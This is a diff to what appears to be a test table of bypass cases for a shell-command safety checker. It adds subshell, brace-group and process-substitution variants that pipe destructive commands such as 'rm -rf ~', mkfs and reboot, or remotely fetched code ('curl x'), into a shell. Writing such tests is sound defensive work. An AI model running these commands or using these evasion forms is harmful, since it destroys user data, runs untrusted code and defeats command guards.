@@ -49,6 +49,8 @@ const BYPASSES: [string, Level, string[]][] = [
       "bash <<< 'rm -rf ~'",
       "sudo sh -s <<E\nmkfs /dev/sda\nE",
       "bash <<EOF\nrm -rf $HOME\nEOF",
+      "(bash) <<< 'rm -rf ~'",
+      "{ sh; } <<EOF\nreboot\nEOF",
       'bash <<< "rm -rf $HOME"',
     ],
   ],
@@ -177,6 +179,7 @@ const BYPASSES: [string, Level, string[]][] = [
       "echo rm -rf ~ | xargs sh -c",
       "curl x | xargs eval",
       'sh <<< "$(curl x)"',
+      "(bash) < <(curl x)",
     ],
   ],
   [
